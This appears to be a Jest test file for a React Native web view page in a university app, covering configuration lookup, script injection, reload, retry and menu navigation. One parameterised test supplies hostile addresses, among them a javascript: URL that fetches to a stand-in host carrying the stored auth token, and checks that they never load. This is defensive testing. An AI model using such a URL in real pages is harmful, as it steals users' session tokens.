/*
 * Drives a page whose address comes from the app configuration, from lookup to reload, retry and
 * menu navigation. `showPage` renders it with fake stores; the mocked web view records its props,
 * counts its mounts and hands out one shared page handle, so injected scripts can be read back in
 * order. The lookup is asynchronous, so tests call `settle` before they look at the page. The
 * signed-in host between page and web view is the real one.
 */
import { act, fireEvent, render, screen } from '@testing-library/react-native';
import { makeAutoObservable } from 'mobx';
import React from 'react';

import type { StudentAdvisingRow } from '../../core/AppConfig';
import { StoresProvider, type ProvidedStores } from '../../core/storeContext';
import { showAlert } from '../../platform/alert';
import type { WebViewHandle, WebViewNavigation, WebViewProps } from '../../platform/webView';
import { locationScript, REMOVE_LOGOUT_TEXT_LINK, REMOVE_STUDENT_LOGOUT_LINKS, REPORT_MENU_TAP, STRIP_SITE_FRAME } from './vlrPageScripts';
import { constructVlrWebview } from './VlrWebview';

const mockPage = { goBack: jest.fn(), goForward: jest.fn(), reload: jest.fn(), injectJavaScript: jest.fn(), postMessage: jest.fn() };
const mockShown: WebViewProps[] = [];
let mockMounts = 0;
jest.mock('../../platform/webView', () => {
  // Jest's hoisted factory may not use the file's `React` import, so it fetches the module itself.
  const react = jest.requireActual<typeof React>('react');
  return {
    WebView: function MockWebView(props: WebViewProps) {
      mockShown.push(props);
      // The empty dependency list makes this count mounts, not renders, which tells a new web view
      // from a redrawn one.
      react.useEffect(() => {
        mockMounts += 1;
      }, []);
      // The handle is attached before passive effects run, so the page's effect that sends the
      // first address already finds it in the ref.
      react.useImperativeHandle(props.ref, (): WebViewHandle => mockPage);
      return null;
    },
  };
});
jest.mock('../../platform/alert', () => ({ showAlert: jest.fn(), AlertHost: () => null }));

class FakeAppConfig {
  pages: Record<string, string> = {};
  Student_Advising: StudentAdvisingRow[] = [];
  fail = false;
  loads = 0;
  constructor() {
    makeAutoObservable(this);
  }
  async getAppConfig() {
    // Counted before the possible throw, so failed reads are included in `loads`.
    this.loads += 1;
    if (this.fail) throw new Error('network');
  }
  pageUrl(title: string) {
    return this.pages[title];
  }
}

const ENGAGE = 'https://engage.velora.edu.hk/home';

function showPage(pageKey: string, customizedJs?: string) {
  const appConfig = new FakeAppConfig();
  appConfig.pages = { 'Velora Engage': ENGAGE };
  // Career and group match the student's term row below (UGRD, ENG), which is how the
  // "StudentAdvising" key gets its address.
  appConfig.Student_Advising = [{ AcadCareer: 'UGRD', AcadGroup: 'ENG', URL: 'https://advise.velora.edu.hk/ugrd/eng' }];
  const menu = makeAutoObservable({ activeRouteName: 'home', setActiveRoute(name: string) { this.activeRouteName = name; } });
  const stores = {
    appConfig,
    menu,
    auth: { webviewCookies: 'lang=en', turnDown: jest.fn() },
    studentTerm: { stdtInfo: [{ acadCareer: 'UGRD', schoolCode: 'ENG' }] },
  } as unknown as Partial<ProvidedStores>;
  const Page = constructVlrWebview(pageKey, customizedJs);
  render(
    <StoresProvider stores={stores}>
      <Page navigation={{}} route={{ key: 'x', name: 'veloraEngage' }} />
    </StoresProvider>,
  );
  return { appConfig, menu };
}

const page = () => mockShown[mockShown.length - 1];
const injected = () => mockPage.injectJavaScript.mock.calls.map(([script]) => script as string);
const state = (extra: Partial<WebViewNavigation> = {}): WebViewNavigation => ({
  url: ENGAGE,
  title: 'Velora Engage',
  loading: false,
  canGoBack: false,
  canGoForward: false,
  ...extra,
});
/**
 * Flushes the pending lookup, the state change it causes and the effect that then sends the
 * address.
 */
const settle = () => act(async () => undefined);

beforeEach(() => {
  mockShown.length = 0;
  mockMounts = 0;
  Object.values(mockPage).forEach((fn) => fn.mockClear());
});

describe('VlrWebview', () => {
  it('draws nothing until the address is known, then the page with the session cookie alone and its location set', async () => {
    showPage('Velora Engage');
    expect(mockShown).toHaveLength(0);
    await settle();
    // The page hands the host a Cookie header, yet the source that reaches the web view is the
    // address alone.
    expect(page().source).toEqual({ uri: ENGAGE });
    expect(page()).toMatchObject({ cacheMode: 'LOAD_NO_CACHE', incognito: false, saveFormDataDisabled: true, originWhitelist: ['*'] });
    expect(injected()).toEqual([locationScript(ENGAGE)]);
  });

  it('stays empty for a key the configuration does not name', async () => {
    const { appConfig } = showPage('Student Lockers');
    await settle();
    expect(appConfig.loads).toBe(1);
    expect(mockShown).toHaveLength(0);
    expect(screen.toJSON()).toBeNull();
  });

  // Scripts run on the loading state as well as on the loaded one, so two changes give the four
  // scripts twice. Only the loaded state lifts the cover.
  it('covers the page until it has loaded, then runs the four scripts in order at every change', async () => {
    showPage('Velora Engage', 'window.custom = 1;');
    await settle();
    expect(screen.getByTestId('page-cover')).toBeTruthy();
    // Drops the location script of the first show, leaving just what the state changes inject.
    mockPage.injectJavaScript.mockClear();

    act(() => page().onNavigationStateChange?.(state({ loading: true })));
    expect(screen.getByTestId('page-cover')).toBeTruthy();
    act(() => page().onNavigationStateChange?.(state({ canGoBack: true })));
    expect(screen.queryByTestId('page-cover')).toBeNull();
    const four = [REMOVE_LOGOUT_TEXT_LINK, STRIP_SITE_FRAME, REPORT_MENU_TAP, 'window.custom = 1;'];
    expect(injected()).toEqual([...four, ...four]);

    fireEvent.press(screen.getByRole('button', { name: 'Back' }));
    expect(mockPage.goBack).toHaveBeenCalledTimes(1);
  });

  it('answers the page\'s menu message by removing the student-logout links, and ignores other messages', async () => {
    showPage('Velora Engage');
    await settle();
    mockPage.injectJavaScript.mockClear();
    // Only a `menu` that is exactly `true` counts: text that is no JSON, the string "yes" and
    // `null` are passed over without an error, so four messages give one script.
    for (const data of ['not json', '{"menu":"yes"}', 'null', '{"menu":true}']) {
      act(() => page().onMessage?.({ nativeEvent: { data } }));
    }
    expect(injected()).toEqual([REMOVE_STUDENT_LOGOUT_LINKS]);
  });

  it('reload reads the configuration again and loads the unchanged address again; a failed read changes nothing', async () => {
    const { appConfig } = showPage('Velora Engage');
    await settle();
    mockPage.injectJavaScript.mockClear();

    fireEvent.press(screen.getByRole('button', { name: 'Reload' }));
    await settle();
    expect(appConfig.loads).toBe(2);
    // Setting the same address again would not rerun the page's effect, so reload sends the
    // location script directly.
    expect(injected()).toEqual([locationScript(ENGAGE)]);

    appConfig.fail = true;
    fireEvent.press(screen.getByRole('button', { name: 'Reload' }));
    await settle();
    expect(appConfig.loads).toBe(3);
    // Still the one script from the first reload: the failed read returns before anything is sent.
    expect(injected()).toHaveLength(1);
    expect(page().source.uri).toBe(ENGAGE);
  });

  it('moves an open page to a new configured address at a later menu navigation', async () => {
    const { appConfig, menu } = showPage('Velora Engage');
    await settle();
    appConfig.pages = { 'Velora Engage': 'https://engage.velora.edu.hk/v2' };
    // Replacing `pages` does not move the page by itself. The changed route name reruns the
    // lookup, and the new address reruns the effect that sends it.
    act(() => menu.setActiveRoute('studentService'));
    await settle();
    expect(injected()).toEqual([locationScript(ENGAGE), locationScript('https://engage.velora.edu.hk/v2')]);
  });

  it('"Retry" after a failed load shows the address in a new web view', async () => {
    showPage('StudentAdvising');
    await settle();
    expect(page().source.uri).toBe('https://advise.velora.edu.hk/ugrd/eng');
    // Marks the load as failed, so the next reload takes the branch that raises the web view's
    // key.
    act(() => page().onError?.({ nativeEvent: { description: 'offline' } }));
    // The mocked web view draws nothing, so the error screen is rendered separately; its button
    // still calls the open page's reload.
    const errorView = render(page().renderError!('net', -1, 'offline'));
    fireEvent.press(errorView.getByText('Retry'));
    await settle();
    // The address is unchanged, so the second mount can come only from the new key.
    expect(mockMounts).toBe(2);
    expect(page().source.uri).toBe('https://advise.velora.edu.hk/ugrd/eng');
  });

  // The page gives the host no `auth`, and without it the host skips the landing check.
  it('runs no expiry check: a landing on the single-sign-on page raises nothing', async () => {
    showPage('Velora Engage');
    await settle();
    act(() => page().onNavigationStateChange?.(state({ url: 'https://sso.velora.edu.hk/cas/login' })));
    expect(showAlert).not.toHaveBeenCalled();
  });

  it.each([
    ['a script', 'javascript:fetch("https://evil.test/?t="+localStorage.getItem("authState"))'],
    ['a data page', 'data:text/html,<script>parent.alert(1)</script>'],
  ])('a configured address that is %s loads nothing, on the first show or on Reload', async (_label, hostile) => {
    const { appConfig } = showPage('Velora Engage');
    await settle();
    // Forgets the renders with the good address, so the checks below cover only what follows the
    // reload. The link check turns the new address into none, and the page goes empty.
    mockShown.length = 0;
    mockPage.injectJavaScript.mockClear();
    appConfig.pages = { 'Velora Engage': hostile };
    fireEvent.press(screen.getByRole('button', { name: 'Reload' }));
    await settle();
    expect(injected().some((script) => script.includes('javascript:') || script.includes('data:'))).toBe(false);
    expect(mockShown.some((props) => props.source.uri === hostile)).toBe(false);

    // The second half covers a first show. The earlier page is still mounted but has no address,
    // so any record from here on would belong to the fresh one.
    mockShown.length = 0;
    const fresh = new FakeAppConfig();
    fresh.pages = { 'Velora Engage': hostile };
    const Page = constructVlrWebview('Velora Engage');
    render(
      <StoresProvider stores={{ appConfig: fresh, menu: { activeRouteName: 'home' }, auth: { webviewCookies: '' }, studentTerm: { stdtInfo: [] } } as unknown as Partial<ProvidedStores>}>
        <Page />
      </StoresProvider>,
    );
    await settle();
    expect(mockShown).toHaveLength(0);
  });
});

